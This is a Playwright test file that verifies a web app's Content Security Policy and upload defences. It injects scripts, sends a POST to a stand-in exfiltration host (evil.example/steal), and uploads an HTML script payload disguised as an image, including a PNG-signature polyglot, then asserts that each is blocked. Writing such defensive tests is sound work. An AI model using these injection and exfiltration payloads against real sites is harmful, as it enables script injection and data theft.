import { expect, test, USERS } from '../fixtures';

test.describe('content security policy', () => {
  test('the start page lets no injected script run and nothing load from elsewhere', async ({
    context,
  }) => {
    // A page of its own: the guard of the test's page fails on every violation, and here the
    // violations are the point.
    const page = await context.newPage();
    await page.goto('/');
    await expect(page).toHaveURL(/\/tabs\/tab1$/);
    const policy = await page
      .locator('meta[http-equiv="Content-Security-Policy"]')
      .getAttribute('content');
    expect(policy).toContain("script-src 'self';");
    expect(policy).not.toMatch(/%[A-Z]+%|unsafe-eval|script-src[^;]*unsafe-inline/);

    const outcome = await page.evaluate(async () => {
      const blocked: string[] = [];
      document.addEventListener('securitypolicyviolation', (e) =>
        blocked.push(e.effectiveDirective),
      );
      const script = document.createElement('script');
      script.textContent = 'window.injected = true';
      document.body.append(script);
      const link = document.createElement('a');
      link.setAttribute('onclick', 'window.injected = true');
      document.body.append(link);
      link.click();
      const image = new Image();
      // Pictures may come from any https address the server names, never over plain http.
      image.src = 'http://evil.example/pixel.png';
      const sent = await fetch('https://evil.example/steal', { method: 'POST', body: 'x' }).then(
        () => true,
        () => false,
      );
      await new Promise((r) => setTimeout(r, 300));
      return { ran: 'injected' in window, sent, blocked: [...new Set(blocked)].sort() };
    });
    expect(outcome).toEqual({
      ran: false,
      sent: false,
      blocked: ['connect-src', 'img-src', 'script-src-attr', 'script-src-elem'],
    });
    await page.close();
  });

  test('an uploaded page disguised as a picture never runs on the API origin', async ({
    context,
    api,
  }) => {
    // Unguarded as well: the picture's own policy blocks the browser's scripts in it, too.
    const page = await context.newPage();
    const headers = { authorization: `Bearer ${api.tokenFor(USERS.ayse)}` };
    const script = "<script>document.title = 'owned'</script>";
    const html = await page.request.post('/edit-profile-photo', {
      headers,
      multipart: { file: { name: 'me.jpeg', mimeType: 'image/jpeg', buffer: Buffer.from(script) } },
      failOnStatusCode: false,
    });
    expect(html.status()).toBe(415);

    // A PNG signature in front of the page: accepted as a PNG, and served as nothing else.
    const png = Buffer.concat([
      Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]),
      Buffer.from(`<html><body>${script}</body></html>`),
    ]);
    const upload = await page.request.post('/edit-profile-photo', {
      headers,
      multipart: { file: { name: 'me.html', mimeType: 'text/html', buffer: png } },
    });
    const { token } = (await upload.json()) as { token: string };
    const claims = JSON.parse(Buffer.from(token.split('.')[1], 'base64url').toString());
    const address: string = claims.profilePicture.publicPath;
    expect(address).toMatch(/\/media\/uploads\/[0-9a-f]+\.png$/);
    // Opened as a picture is (the test server answers page loads with the app itself).
    await page.route(address, (route) =>
      route.continue({ headers: { ...route.request().headers(), accept: 'image/png' } }),
    );
    const served = await page.goto(address);
    expect(served?.headers()['content-type']).toBe('image/png');
    expect(served?.headers()['x-content-type-options']).toBe('nosniff');
    expect(await page.title()).not.toBe('owned');
    await page.close();
  });
});
